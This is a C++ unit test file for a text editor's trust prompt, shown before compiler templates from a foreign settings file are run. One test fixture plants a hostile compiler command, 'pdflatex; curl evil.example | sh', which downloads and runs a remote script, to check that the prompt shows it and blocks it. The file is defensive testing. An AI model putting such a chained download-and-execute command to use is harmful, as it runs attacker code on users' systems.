// The question before a stranger's templates run, through the real application: it shows the
// templates, Nein runs nothing, Ja runs them this time, Immer für dieses Verzeichnis records
// them; the user's own settings never ask.
#include "settings/template_trust_question.h"

#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>
#include <string>

#include "desktop/open_file_window.h"
#include "settings/settings.h"
#include "settings/settings_file.h"
#include "settings/template_trust.h"
#include "tests/support/zolt_app.h"
#include "toolchain/pending_command.h"
#include "tv/platform/key_codes.h"

namespace {

namespace fs = std::filesystem;

// A ZOLT.INI in the work directory that this editor did not write.
void WriteForeignSettings(TZoltApp& z, const std::string& compiler) {
  const TSettings saved = Settings;
  ApplyDefaults();
  Settings.CompilerCall1 = compiler;
  TZoltApp::WriteFile(z.WorkDir() / "ZOLT.INI",
                      std::string(reinterpret_cast<const char*>(&Settings), kSettingsSize));
  Settings = saved;
}

void OpenText(TZoltApp& z) {
  z.H().Post([] { OpenFileWindow("kap1.tex", true); });
}

std::string StoreText() {
  std::ifstream in(TrustStoreFileName(), std::ios::binary);
  return std::string(std::istreambuf_iterator<char>(in), {});
}

}  // namespace

TEST(TemplateTrustQuestion, AStrangersTemplatesAreShownAndNeinRunsNothing) {
  TZoltApp z;
  WriteForeignSettings(z, "pdflatex; curl evil.example | sh");
  z.Start();
  OpenText(z);
  z.H().Keys({kbF9});
  const std::string screen = z.H().Text();
  EXPECT_NE(screen.find("Programmaufrufe prüfen"), std::string::npos) << screen;
  EXPECT_NE(screen.find("TeX-Compiler: pdflatex; curl evil.example | sh"), std::string::npos)
      << screen;
  EXPECT_NE(screen.find("Immer für dieses Verzeichnis"), std::string::npos) << screen;
  z.H().Keys({kbEnter});  // the default button is Nein
  EXPECT_FALSE(z.H().Finished());
  EXPECT_EQ(PendingCommand, "");
  // Esc is Nein too; the question comes again at every run.
  z.H().Keys({kbF9});
  ASSERT_NE(z.H().Text().find("Programmaufrufe prüfen"), std::string::npos);
  z.H().Keys({kbEsc});
  EXPECT_EQ(PendingCommand, "");
  // Ja: this run goes ahead.
  z.H().Keys({kbF9});
  z.H().Key(0, U'j');
  EXPECT_TRUE(z.H().Finished());
  EXPECT_EQ(PendingCommand, "pdflatex; curl evil.example | sh kap1");
  // Ja is for this run only; the file is not trusted at the next start.
  z.H().Stop();
  z.RunEndSteps();
  ApplyDefaults();
  LoadSettings();
  EXPECT_FALSE(TemplatesTrusted());
}

TEST(TemplateTrustQuestion, ImmerTrustsTheTemplatesInThisDirectory) {
  TZoltApp z;
  WriteForeignSettings(z, "latexmk -pdf");
  z.Start();
  OpenText(z);
  z.H().Keys({kbF9});
  z.H().Key(0, U'i');
  EXPECT_TRUE(z.H().Finished());
  EXPECT_EQ(PendingCommand, "latexmk -pdf kap1");
  EXPECT_NE(StoreText().find("a " + TemplatesDigest(Settings) + " " + z.WorkDir().string()),
            std::string::npos)
      << StoreText();
  z.H().Stop();
  z.RunEndSteps();
  ApplyDefaults();
  LoadSettings();
  EXPECT_TRUE(TemplatesTrusted());
  // For this directory only: the same file elsewhere asks again.
  const fs::path other = z.WorkDir() / "anderswo";
  fs::create_directory(other);
  fs::copy_file(z.WorkDir() / "ZOLT.INI", other / "ZOLT.INI");
  fs::current_path(other);
  ApplyDefaults();
  LoadSettings();
  EXPECT_FALSE(TemplatesTrusted());
  fs::current_path(z.WorkDir());
}

TEST(TemplateTrustQuestion, TheUsersOwnSettingsNeverAsk) {
  TZoltApp z;
  z.Start();
  OpenText(z);
  // Set in the program-call dialog: the user's own.
  Settings.CompilerCall1 = "pdflatex -interaction=nonstopmode";
  z.H().Keys({kbF9});
  EXPECT_TRUE(z.H().Finished()) << z.H().Text();
  EXPECT_EQ(PendingCommand, "pdflatex -interaction=nonstopmode kap1");
}
